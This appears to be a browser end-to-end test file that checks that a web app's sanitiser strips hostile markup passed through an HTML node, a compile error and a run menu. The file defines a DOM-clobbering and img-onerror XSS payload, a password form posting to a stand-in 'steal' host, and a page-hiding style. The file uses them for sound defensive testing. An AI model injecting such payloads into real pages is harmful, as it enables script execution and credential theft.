// Markup from authors and from the server, with a clobbering payload in Chromium (jsdom
// does not clobber as a browser does): an HTML node, a compile error and the run menu all
// show, the sanitiser's report does not crash on the form, and nothing of the payload runs.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { contents_files, ProgramBuilder, text, text_node, button_node } from '../fixtures/program-builder';
import { launchBrowser } from './support/browser';
import { PageWatch, serve_copy_of_build, wait_for_text, type ServedRoot } from './support/run-page';

/**
 * An input named nodeName inside a form makes form.nodeName return that input instead of "FORM",
 * which trips code that reads the name of a node. The image cannot load, so its error handler
 * would set a flag on the window if it were let through.
 */
const CLOBBERING = '<form><input name=nodeName></form><img src=x onerror="window.__ran=1">';
const PASSWORD_FORM = '<form action="https://elsewhere.example/steal"><input type="password" name="p"><button>Sign in</button></form>';

type Browser = Awaited<ReturnType<typeof launchBrowser>>;
let root: ServedRoot;
let browser: Browser;

function hostile_program(): Record<string, unknown> {
  const p = new ProgramBuilder('Hostile markup');
  // The error is added by hand, so the payload also passes through the list of compile errors.
  // There is ordinary text on both sides of it, and the test looks for both parts.
  p.errors.push(`Unknown node ${CLOBBERING}${PASSWORD_FORM} here (line 2)`);
  const ids = p.link(
    p.add({ type: 'html', content: text(`<p>Before the markup</p>${CLOBBERING}<p>After the markup</p>`) }),
    p.add(text_node('The page goes on.')),
    p.add(button_node('Next')),
  );
  // The third id is the button, whose next node is the end. The first is the HTML node, handed to
  // build as the start.
  p.nodes[ids[2]!]!.next_node = p.end();
  return { starting_program: p.name, [p.name]: p.build(ids[0]!) };
}

beforeAll(async () => {
  root = await serve_copy_of_build();
  for (const [name, record] of Object.entries(contents_files('serevan', hostile_program()))) root.write(name, record);
  browser = await launchBrowser();
});

afterAll(async () => {
  await browser?.close();
  await root?.close();
});

describe('a clobbering payload', () => {
  it('through an HTML node and a compile error: the page and the error list show, nothing runs', async () => {
    // A page made directly from the browser has a context of its own, so the tests share no
    // storage.
    const page = await browser.newPage();
    const watch = new PageWatch(page);
    await page.goto(root.server.url('/index.html'));
    await wait_for_text(page, 'After the markup');
    // The node after the markup must show too: a crash while cleaning the payload would stop the
    // page before it.
    await wait_for_text(page, 'The page goes on.');
    const shown = await page.evaluate(() => ({
      errors: document.querySelector('.compilation-error .error p')?.textContent ?? '',
      forms: document.querySelectorAll('.program_container form, .program_container input').length,
      ran: (window as any).__ran,
    }));
    expect(shown.errors).toContain('Unknown node');
    expect(shown.errors).toContain('here');
    // The password form came in through the error and the other form through both ways, so a count
    // of 0 inside the container covers each of them.
    expect(shown).toMatchObject({ forms: 0, ran: undefined });
    expect(watch.uncaught).toEqual([]);
    await page.close();
  });

  it('through the run menu: the menu shows its links, without the payload or a form that goes elsewhere', async () => {
    const page = await browser.newPage();
    const watch = new PageWatch(page);
    await page.goto(root.server.url('/test/e2e/pages/run-menu.html'));
    await page.waitForFunction(() => (window as any).run_menu_check_ready === true);
    // One wanted link stands among the payload, a password form and a style that would hide the
    // whole page. The link has to survive while the rest goes.
    const menu = `<div class="run-menu"><ul><li><a id="rerun" href="https://pathloom.example/rerun">Start again</a></li><li>${CLOBBERING}</li><li>${PASSWORD_FORM}</li><style>body{display:none}</style></ul></div>`;
    await page.evaluate((markup) => (window as any).show_run_menu(markup), menu);
    // Waits for the wanted link, so that the counts below are not taken from a menu that is still
    // empty.
    await page.waitForFunction(() => document.querySelector('#run-menu #rerun') !== null);
    const shown = await page.evaluate(() => ({
      links: [...document.querySelectorAll('#run-menu a')].map((a) => a.textContent),
      unsafe: document.querySelectorAll('#run-menu form, #run-menu input, #run-menu style, #run-menu img[onerror]').length,
      ran: (window as any).__ran,
    }));
    // An image may stay as long as its handler is gone, which is why the count looks for images
    // with onerror and not for images as such.
    expect(shown).toEqual({ links: ['Start again'], unsafe: 0, ran: undefined });
    expect(watch.uncaught).toEqual([]);
    await page.close();
  });
});
